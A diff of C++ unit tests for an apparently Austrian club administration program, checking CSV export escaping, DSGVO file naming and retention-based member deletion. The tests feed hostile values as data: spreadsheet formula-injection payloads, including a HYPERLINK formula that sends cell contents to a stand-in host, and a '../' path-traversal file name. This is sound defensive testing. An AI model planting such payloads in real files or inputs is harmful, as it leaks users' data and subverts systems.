@@ -3,17 +3,22 @@
 
 #include "db/connection.h"
 #include "config/paths.h"
+#include "berichte/bao_export.h"
+#include "berichte/kassabuch.h"
 #include "export/datenexport.h"
 #include "mitglieder/mitglieder.h"
 #include "mitglieder/rechnungen.h"
 #include "prae/prae_schema.h"
+#include "prae/prae_verwaltung.h"
 
 #include <QDir>
 #include <QFile>
 #include <QJsonArray>
 #include <QJsonDocument>
 #include <QJsonObject>
+#include <QFileInfo>
 #include <QProcess>
+#include <QStandardPaths>
 #include <QTemporaryDir>
 
 #include <gtest/gtest.h>
@@ -88,6 +93,84 @@ void prae_mit_mitglied(qint64 mitglied, const QString &auszahlung) {
 }
 
 } // namespace
+
+namespace {
+
+/// The cells of a CSV file as LibreOffice Calc reads them (headless, ";"
+/// and UTF-8), each as its shown text; empty when LibreOffice is not
+/// installed.
+QList<QStringList> calc_cells(const QString &csv) {
+    const QString soffice = QStandardPaths::findExecutable("soffice");
+    if (soffice.isEmpty())
+        return {};
+    QTemporaryDir out;
+    QProcess p;
+    p.start(soffice, {"--headless", "--infilter=CSV:59,34,76,1", "--convert-to", "csv:Text - txt - csv (StarCalc):9,34,76,1,,0,false,true,true",
+                      "--outdir", out.path(), csv});
+    p.waitForFinished(180000);
+    QFile f(QDir(out.path()).filePath(QFileInfo(csv).completeBaseName() + ".csv"));
+    if (!f.open(QIODevice::ReadOnly))
+        return {};
+    QList<QStringList> rows;
+    for (const QString &line : QString::fromUtf8(f.readAll()).split('\n', Qt::SkipEmptyParts))
+        rows << line.split('\t');
+    return rows;
+}
+
+} // namespace
+
+// A member or booking text that a spreadsheet would run as a formula reaches
+// every CSV file defused; numbers stay as they are.
+TEST_F(DbTest, FormulaTextsReachNoCsvFileAsFormula) {
+    const QStringList formeln{"=HYPERLINK(\"https://x.example/?d=\"&B2;\"x\")", "=1+1", "@SUMME(A1)", "+1+1", "-1+1"};
+    for (int i = 0; i < formeln.size(); ++i)
+        mitglied_roh(QString("M-%1").arg(i + 1), "Sepp", formeln[i], -12.5);
+    const qint64 b = insert_booking("2026-0001", "2026-03-01", 20, "5100");
+    db_connection([&](Connection &c) {
+        c.exec("UPDATE buchungen SET beschreibung = '=1+1' WHERE id = ?", {b});
+        c.commit();
+    });
+    QTemporaryDir out;
+    Connection conn;
+    const CsvExportErgebnis r = export_all_csv(conn, rolle("Admin", "admin"), out.filePath("voll"));
+    ASSERT_TRUE(r.ok()) << r.error.toStdString();
+    const QString kassa = out.filePath("kassa.csv");
+    {
+        QFile f(kassa);
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write(buch_csv(kassabuch(conn, "Kassa", "2026-01-01", "2026-12-31")));
+    }
+    const QString bao = out.filePath("bao.csv");
+    export_bao_csv(rolle("Admin", "admin"), conn, "2026-01-01", "2026-12-31", bao);
+
+    const QString mitgliederCsv = datei(out.filePath("voll"), "mitglieder_*.csv");
+    const QJsonArray mitglieder = python_csv(mitgliederCsv);
+    ASSERT_EQ(mitglieder.size(), formeln.size() + 1);
+    const int nach = mitglieder[0].toArray().toVariantList().indexOf(QVariant("nachname"));
+    const int beitrag = mitglieder[0].toArray().toVariantList().indexOf(QVariant("mitgliedsbeitrag"));
+    for (int i = 0; i < formeln.size(); ++i) {
+        EXPECT_EQ(mitglieder[i + 1].toArray()[nach].toString(), "'" + formeln[i]);
+        EXPECT_EQ(mitglieder[i + 1].toArray()[beitrag].toString(), "-12.5"); // a number: unchanged
+    }
+    const auto zeile_mit = [](const QJsonArray &rows, const QString &text) {
+        for (const QJsonValue &row : rows)
+            for (const QJsonValue &cell : row.toArray())
+                if (cell.toString() == text)
+                    return row.toArray();
+        return QJsonArray();
+    };
+    const QJsonArray kassaZeile = zeile_mit(python_csv(kassa), "'=1+1");
+    ASSERT_FALSE(kassaZeile.isEmpty());
+    EXPECT_EQ(kassaZeile.last().toString(), "-20,00 €"); // the balance: a number, unchanged
+    EXPECT_FALSE(zeile_mit(python_csv(bao), "'=1+1").isEmpty());
+
+    // what a spreadsheet makes of the cells, when LibreOffice is installed
+    const QList<QStringList> calc = calc_cells(mitgliederCsv);
+    if (calc.isEmpty())
+        GTEST_SKIP() << "LibreOffice (soffice) nicht installiert: nur Bytes und Python-csv geprüft";
+    for (int i = 0; i < formeln.size(); ++i)
+        EXPECT_EQ(calc[i + 1][nach], "'" + formeln[i]);
+}
 
 TEST_F(DbTest, CsvExportReadsBackWithARealCsvParser) {
     const qint64 m = mitglied_roh("M-1", "Sepp", "Mair; \"der Ältere\"\r\nzweite Zeile", 1250, "ausgetreten");
@@ -225,10 +308,24 @@ TEST_F(DbTest, InformationExportHoldsInvoicesAndStaysInTheFolder) {
     Connection conn;
     const QString path = export_mitglied_dsgvo(conn, rolle("Kassier"), m, out.filePath("auskunft"));
     EXPECT_EQ(QFileInfo(path).absolutePath(), QFileInfo(out.filePath("auskunft")).absoluteFilePath());
-    EXPECT_EQ(QFileInfo(path).fileName(), QString("dsgvo_auskunft_______et_c_Mair_Ö__%1.json").arg(m));
-    // names of any length still give a file name the system takes
-    const QString lang = dsgvo_dateiname(QString(130, u'Ä'), QString(130, QChar(0x6f22)), 123456);
-    EXPECT_EQ(lang, "dsgvo_auskunft_" + QString(40, u'Ä') + "_" + QString(26, QChar(0x6f22)) + "_123456.json");
+    // the member number names the file, never the person
+    EXPECT_EQ(QFileInfo(path).fileName(), QString("dsgvo_auskunft_M-7.json"));
+    EXPECT_TRUE(dir.logText().contains("DSGVO-Auskunft exportiert: " + path));
+    EXPECT_FALSE(dir.logText().contains("Mair"));
+    const struct {
+        const char *nr;
+        qint64 id;
+        QString datei;
+    } namen[] = {
+        {"M-0042", 42, "dsgvo_auskunft_M-0042.json"},
+        {"", 42, "dsgvo_auskunft_ID-42.json"},
+        {"../M 1", 7, "dsgvo_auskunft____M_1_ID-7.json"},
+    };
+    for (const auto &n : namen)
+        EXPECT_EQ(dsgvo_dateiname(n.nr, n.id), n.datei) << n.nr;
+    // numbers of any length still give a file name the system takes
+    const QString lang = dsgvo_dateiname(QString(130, u'Ä'), 123456);
+    EXPECT_EQ(lang, "dsgvo_auskunft_" + QString(40, u'Ä') + "_ID-123456.json");
     EXPECT_LE(lang.toUtf8().size(), 255);
     const QJsonObject o = json_datei(path);
     EXPECT_EQ(o["_meta"].toObject()["purpose"].toString(), QString("DSGVO Art. 15 – Auskunft personenbezogene Daten"));
@@ -418,4 +515,50 @@ TEST_F(DbTest, RefusedOrFailedDeletionChangesNothing) {
     EXPECT_EQ(schreibstand() + anzahl("SELECT COUNT(*) FROM prae_empfaenger"), vorher);
     EXPECT_EQ(anzahl("SELECT COUNT(*) FROM rechnungspositionen"), 1);
     EXPECT_THROW(delete_mitglied(conn, rolle("Mitglied"), m, kHeute), RechtError);
+}
+
+// A recipient linked through the recipient dialog's member chooser: the
+// payments' retention blocks the deletion until 31 December of the seventh
+// year, the scope names the records, and the deletion then takes them.
+TEST_F(DbTest, LinkedPraeRecipientIsPartOfTheMembersDeletion) {
+    const qint64 m = mitglied_roh("M-0009", "Sepp", "Mair", 0, "ausgetreten");
+    const UserRecord k = rolle("Kassier");
+    PraeEmpfaengerInput in;
+    in.vorname = "Sepp";
+    in.nachname = "Mair";
+    in.svnr = "1234010180";
+    in.mitglied_id = 999;
+    EXPECT_EQ(ablehnung([&] { save_prae_empfaenger(k, in); }), QString("Mitglied nicht gefunden."));
+    in.mitglied_id = m;
+    const qint64 e = save_prae_empfaenger(k, in);
+    PraeAuszahlungInput a;
+    a.empfaenger_id = e;
+    a.datum = "01.03.2026";
+    a.betrag = "30";
+    ASSERT_TRUE(save_prae_auszahlung(k, a, true).gespeichert);
+    {
+        Connection c;
+        EXPECT_EQ(c.scalar("SELECT details FROM audit_log WHERE tabelle = 'prae_empfaenger' AND aktion = 'INSERT'").toString(),
+                  QString("Empfänger angelegt: Sepp Mair (Mitglied M-0009)"));
+    }
+    const struct {
+        QDate heute;
+        bool darf;
+    } faelle[] = {{QDate(2026, 6, 15), false}, {QDate(2033, 12, 30), false}, {QDate(2033, 12, 31), true}};
+    Connection conn;
+    for (const auto &f : faelle) {
+        const LoeschPruefung p = check_deletion_eligibility(conn, m, f.heute);
+        EXPECT_EQ(p.can_delete, f.darf) << f.heute.toString().toStdString();
+        EXPECT_EQ(p.reasons.contains("PRAE-Aufzeichnungspflicht: Daten müssen bis 31.12.2033 aufbewahrt werden."), !f.darf);
+    }
+    EXPECT_EQ(dsgvo_umfang(conn, m, false),
+              QString("Gelöscht werden:\n• die Stammdaten des Mitglieds\n• 1 verknüpfte(r) PRAE-Empfänger mit 1 "
+                      "Auszahlung(en)\n\nErhalten bleiben:\n• die Einträge im Änderungsprotokoll und die Buchungstexte "
+                      "(BAO §§ 131, 132: Buchhaltungsdaten dürfen nicht verändert werden)\n• verschlüsselte Backups, bis "
+                      "sie durch neuere ersetzt werden (die letzten 30 bleiben)"));
+    const LoeschErgebnis r = delete_mitglied(conn, k, m, QDate(2033, 12, 31));
+    ASSERT_TRUE(r.success) << r.message.toStdString();
+    EXPECT_EQ(conn.scalar("SELECT COUNT(*) FROM prae_empfaenger").toInt(), 0);
+    EXPECT_EQ(conn.scalar("SELECT COUNT(*) FROM prae_auszahlungen").toInt(), 0);
+    EXPECT_TRUE(dir.logText().contains("Mitgliedsnr. M-0009 vollständig gelöscht (DSGVO)")) << dir.logText().toStdString();
 }
